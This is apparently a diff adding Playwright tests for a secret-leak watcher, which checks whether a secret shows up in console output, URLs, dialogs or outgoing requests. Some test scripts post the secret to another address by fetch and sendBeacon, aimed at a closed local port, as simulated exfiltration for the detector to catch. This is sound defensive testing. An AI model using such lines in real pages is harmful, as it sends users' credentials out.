@@ -182,6 +182,8 @@ test.describe('the watch', () => {
         'O Cache Storage plant O/data.json',
         'cookie c of 127.0.0.1',
         'request URL N',
+        // the cookie, sent with the page's own request
+        'request to O N',
         'page error N',
       ].sort(),
     );
@@ -190,6 +192,87 @@ test.describe('the watch', () => {
     expect(where('a made-up secret')).toEqual(['console error N']);
     expect(places).toBeGreaterThan(findings.length);
   });
+
+  // Places a first version of the watch missed: each line of script puts the secret `V` there.
+  const OTHER = 'http://127.0.0.1:9';
+  const places: { name: string; script: string; place: string | null }[] = [
+    {
+      name: 'an object nested in a console call',
+      script: 'console.log("reply", { data: { body: { access_token: V } } })',
+      place: 'console log N',
+    },
+    {
+      name: 'a long string inside a logged object',
+      script: 'console.info({ t: "x".repeat(200) + V + "x".repeat(200) })',
+      place: 'console info N',
+    },
+    {
+      name: 'an array nested in a console call',
+      script: 'console.warn([1, [2, [3, V]]])',
+      place: 'console warning N',
+    },
+    {
+      name: 'the address changed by history',
+      script: 'history.replaceState(null, "", "/plant?t=" + encodeURIComponent(V))',
+      place: 'page URL N',
+    },
+    { name: 'the address hash', script: 'location.hash = V', place: 'page URL N' },
+    { name: 'an alert', script: 'alert(V)', place: 'dialog alert N' },
+    {
+      name: 'a body posted elsewhere',
+      script: `fetch("${OTHER}/collect", { method: "POST", body: V }).catch(() => {})`,
+      place: `request to ${OTHER} N`,
+    },
+    {
+      name: 'a beacon',
+      script: `navigator.sendBeacon("${OTHER}/b", JSON.stringify({ V }))`,
+      place: `request to ${OTHER} N`,
+    },
+    {
+      name: "a header sent to the app's own address",
+      script: 'fetch("/x", { headers: { "X-Token": encodeURIComponent(V) } })',
+      place: 'request to O N',
+    },
+    // the service's endpoints are the one place a credential goes, wherever a test routes them
+    {
+      name: 'a bearer to the service',
+      script:
+        'fetch("/api/drivers/info", { headers: { Authorization: "Bearer " + encodeURIComponent(V) } })',
+      place: null,
+    },
+    {
+      name: 'a password posted to the token endpoint',
+      script:
+        'fetch("/oauth/v2/token", { method: "POST", body: new URLSearchParams({ password: V }) })',
+      place: null,
+    },
+  ];
+  for (const { name, script, place } of places) {
+    test(`${place ? 'finds' : 'allows'} a secret in ${name}`, async ({ browser }) => {
+      const context = await browser.newContext();
+      const watch = watchContext(context, { secrets: () => [SECRET] });
+      const page = await context.newPage();
+      await page.route(`${APP_URL()}/**`, (route) =>
+        route.fulfill({
+          status: 200,
+          contentType: 'text/html',
+          body: '<!doctype html><title>p</title>',
+        }),
+      );
+      await page.goto(`${APP_URL()}/plant`);
+      const sent = page.waitForEvent('console', (m) => m.text() === 'done');
+      await page.evaluate(
+        `(async (V) => { ${script}; await null; console.log('done'); })(${JSON.stringify(SECRET.value)})`,
+      );
+      await sent;
+      // (a request to the closed port fails, but only once it has been sent)
+      await page.waitForTimeout(200);
+      const { findings } = await watch.scan();
+      await context.close();
+      const where = findings.map((f) => f.place.replaceAll(APP_URL(), 'O').replace(/ \d+$/, ' N'));
+      expect(where).toEqual(place ? [place] : []);
+    });
+  }
 
   test('finds nothing in a context that holds no secret', async ({ browser }) => {
     const context = await browser.newContext();
